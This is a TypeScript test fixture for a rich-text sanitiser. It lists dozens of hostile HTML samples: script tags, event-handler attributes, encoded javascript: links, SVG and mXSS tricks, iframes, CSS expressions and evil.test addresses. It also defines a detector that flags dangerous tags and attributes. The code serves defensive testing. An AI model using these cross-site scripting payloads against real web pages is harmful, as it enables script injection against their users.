// Markup a hostile server could send where rich text is shown: each piece tries to run script,
// reach out of its box or take over the app's styles, and the check of what is still dangerous
// in nodes. Shared by the sanitiser's tests in Node and the end-to-end tests that show it in
// Chromium; never imported by the app.
export const HOSTILE_MARKUP: [string, string][] = [
  ['script tag', '<p>正文</p><script>window.__xss=1</script>'],
  ['script split across tags', '<scr<script>ipt>window.__xss=1</scr</script>ipt>'],
  ['uppercase script', '<SCRIPT SRC=//evil.test/x.js></SCRIPT>'],
  ['img onerror', '<img src="x" onerror="window.__xss=1">'],
  ['img onerror without quotes', '<img src=x onerror=alert(1)//>'],
  ['body onload', '<body onload="alert(1)">'],
  ['details ontoggle', '<details open ontoggle="alert(1)"><summary>x</summary></details>'],
  ['input autofocus onfocus', '<input autofocus onfocus="alert(1)">'],
  ['link onclick', '<a href="#" onclick="alert(1)">点我</a>'],
  ['javascript link', '<a href="javascript:alert(1)">x</a>'],
  ['mixed-case javascript link', '<a href="JaVaScRiPt:alert(1)">x</a>'],
  ['javascript link after a blank', '<a href=" javascript:alert(1)">x</a>'],
  ['javascript link with a tab inside', '<a href="jav&#x09;ascript:alert(1)">x</a>'],
  ['entity-encoded javascript link', '<a href="jav&#x61;script:alert(1)">x</a>'],
  [
    'fully decimal-encoded javascript link',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
  ],
  ['javascript link with a newline', '<a href="java\nscript:alert(1)">x</a>'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['javascript img src', '<img src="javascript:alert(1)">'],
  ['svg onload', '<svg onload="alert(1)"><circle r="4"/></svg>'],
  ['svg script', '<svg><script>alert(1)</script></svg>'],
  ['svg javascript link', '<svg><a xlink:href="javascript:alert(1)"><text x="0" y="10">x</text></a></svg>'],
  [
    'svg animate to javascript',
    '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text>x</text></a></svg>',
  ],
  ['svg set onbegin', '<svg><set attributeName="x" onbegin="alert(1)"/></svg>'],
  ['iframe', '<iframe src="https://evil.test/"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['javascript iframe inside a div', '<div><div><iframe src="javascript:alert(1)"></iframe></div></div>'],
  [
    'nested frames',
    '<frameset><frame src="javascript:alert(1)"><frameset><frame src="x"></frameset></frameset>',
  ],
  ['object', '<object data="javascript:alert(1)"></object>'],
  ['embed', '<embed src="javascript:alert(1)">'],
  ['form with javascript action', '<form action="javascript:alert(1)"><button>go</button></form>'],
  ['button formaction', '<button formaction="javascript:alert(1)">go</button>'],
  ['base href', '<base href="javascript:alert(1)//">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  ['link import', '<link rel="import" href="https://evil.test/x.html">'],
  ['style tag with expression', '<style>*{width:expression(alert(1))}</style><p>x</p>'],
  ['style attribute with expression', '<div style="width:expression(alert(1))">x</div>'],
  ['style attribute with javascript url', '<div style="background:url(javascript:alert(1))">x</div>'],
  ['math mXSS', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  [
    'math mXSS through a style in mtext',
    '<math><mtext><h1><a><style><img src=x onerror=alert(1)></style></a></h1></mtext></math>',
  ],
  ['noscript mXSS', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
  ['template script', '<template><script>alert(1)</script></template>'],
  ['comment breakout', '<!--<img src="--><img src=x onerror=alert(1)//">'],
  ['video source onerror', '<video><source onerror="alert(1)"></video>'],
  ['data attribute', '<p data-bind="alert(1)">x</p>'],
  ['a page class over the screen', '<div class="ion-page"><h1>假标题</h1></div>'],
  ['an id the app could look up', '<input id="app">'],
  ['a fixed layer', '<div style="position:fixed;inset:0;z-index:99999">x</div>'],
  ['a style address', '<p style="background-image:url(https://evil.test/t.png)">x</p>'],
  ['an escaped style address', '<p style="background:\\75rl(x)">x</p>'],
  ['a style comment', '<p style="color:red/**/;position:absolute">x</p>'],
];

/** Markup that tries to leave its box: shown in one piece, it must all stay inside the text's width. */
export const OVERSIZED_MARKUP = [
  '<div class="ion-page"><h1>假标题</h1><input aria-label="假输入框"></div>',
  '<svg width="10000" height="40" viewBox="0 0 10000 40"><rect width="10000" height="40" fill="#c00"/></svg>',
  `<table width="3000"><tbody><tr>${'<td>宽表格单元</td>'.repeat(30)}</tr></tbody></table>`,
  `<p>${'很长的没有空格的文字'.repeat(40)}${'x'.repeat(400)}</p>`,
  '<p style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:99999;color:red;text-align:center">覆盖层</p>',
  '<img src="x" width="5000" height="10" alt="宽图">',
].join('');

/** Links of every kind the client must keep out of its own window. */
export const LINK_MARKUP =
  '<p><a href="https://example.org/x">外部链接</a> <a href="x">相对链接</a></p>' +
  '<p><img src="data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw=="' +
  ' alt="图像映射" width="120" height="60" usemap="#m"><map name="m">' +
  '<area shape="rect" coords="0,0,120,60" href="https://example.org/area" alt="映射区域"></map></p>';

/**
 * Elements reported for their mere presence, whatever they hold. `animate` and `set` belong here
 * because they can write an address into another element's attribute later, from `values` or `to`,
 * which `LINK_ATTRS` does not cover. `template` does because its content sits in a separate
 * fragment that `querySelectorAll` does not enter. Tags such as `svg` or `input` are left out and
 * judged by their attributes alone. Names must be lower case to match the lookup.
 */
const FORBIDDEN_TAGS = new Set([
  'script',
  'style',
  'iframe',
  'frame',
  'frameset',
  'object',
  'embed',
  'form',
  'base',
  'link',
  'meta',
  'template',
  'noscript',
  'animate',
  'set',
]);
/**
 * Attributes whose whole value is one address. They are reported only for a script scheme, so an
 * ordinary https `href` or `src` passes. `xlink:href` needs its own entry because an attribute's
 * `name` includes the prefix.
 */
const LINK_ATTRS = new Set([
  'href',
  'xlink:href',
  'action',
  'formaction',
  'background',
  'poster',
  'src',
  'data',
]);
/**
 * Anchored at the start, so an https address that merely contains `javascript:` further on does
 * not match. It expects a value already stripped of blanks and control characters.
 */
const SCRIPT_URL = /^(javascript|vbscript|livescript):/i;

/** What is dangerous in the nodes under `host`, as they stand. */
export function dangersIn(host: ParentNode): string[] {
  const found: string[] = [];
  // Covers the descendants only; `host` itself is not examined, so its own `class` or `id` is not
  // reported.
  for (const el of Array.from(host.querySelectorAll('*'))) {
    // HTML elements in an HTML document report their tag in capitals, SVG ones in the case they
    // were written, so both are brought to lower case for the set.
    const tag = el.tagName.toLowerCase();
    if (FORBIDDEN_TAGS.has(tag)) found.push(`<${tag}>`);
    // Runs for forbidden tags as well, so one element can add several entries: an `iframe` with
    // `srcdoc` gives both `<iframe>` and `srcdoc`.
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase();
      // Browsers ignore tabs and line breaks inside an address and blanks before it, so every
      // character up to the space is dropped before the scheme is tested. The parser has already
      // decoded entities: `jav&#x09;ascript:alert(1)` arrives with a real tab and becomes
      // `javascript:alert(1)`. Inner spaces go too, which is stricter than a browser.
      const value = [...attr.value].filter((c) => c.charCodeAt(0) > 0x20).join('');
      // The prefix alone decides, even with an empty value, so no list of event names has to be
      // kept up to date.
      if (name.startsWith('on')) found.push(name);
      // `class` and `id` count with any value, since a class could pick up the app's own styles
      // and an id could be found by its lookups. `srcdoc` carries a whole document of its own.
      if (name === 'srcdoc' || name === 'class' || name === 'id') found.push(name);
      // Tests the raw value, not the stripped one. A backslash or a comment is enough by itself,
      // because either can disguise a word: `\75rl(x)` reads as `url(x)` in CSS but would slip
      // past the `url\(` part. `position` also matches inside longer names such as
      // `background-position`, while `text-align:center` passes.
      if (name === 'style' && /url\(|expression|position|[\\@<]|\/\*/i.test(attr.value))
        found.push(`style=${attr.value}`);
      // The entry shows the value as written, so a failing test reveals the disguise and not just
      // the stripped form.
      if (LINK_ATTRS.has(name) && SCRIPT_URL.test(value)) found.push(`${name}=${attr.value}`);
      // Limited to links, where a `data:` address would open as a document; a `data:` picture in
      // `src`, like the one in `LINK_MARKUP`, is not reported. The entry leaves out the payload,
      // which can be long.
      if ((name === 'href' || name === 'xlink:href') && /^data:/i.test(value)) found.push(`${name}=data:`);
    }
  }
  // Entries stand in document order and repeats are kept, so two scripts give `<script>` twice. An
  // empty list means that none of the checks above matched.
  return found;
}

/**
 * Lines of the Big List of Naughty Strings that carry event handlers, as they may stand in a
 * course summary: the parser sets each handler up before any cleaning can look at it.
 */
export const NAUGHTY_HANDLERS: string[] = [
  '<img src=x onerror=alert(123) />',
  '`"\'><img src=xxx:x \\x0Aonerror=javascript:alert(1)>',
  '<img \\x47src=x onerror="javascript:alert(1)">',
  '<img src=x\\x09onerror="javascript:alert(1)">',
  '<img[a][b][c]src[d]=x[e]onerror=[f]"alert(1)">',
  '<title onpropertychange=javascript:alert(1)></title><title title=>',
  '<a href=http://foo.bar/#x=`y></a><img alt="`><img src=x:x onerror=javascript:alert(1)></a>">',
  '<IMG SRC=# onmouseover="alert(\'xxs\')">',
  '<IMG SRC= onmouseover="alert(\'xxs\')">',
  '<u oncopy=alert()> Copy me</u>',
  '<i onwheel=alert(1)> Scroll over me </i>',
];
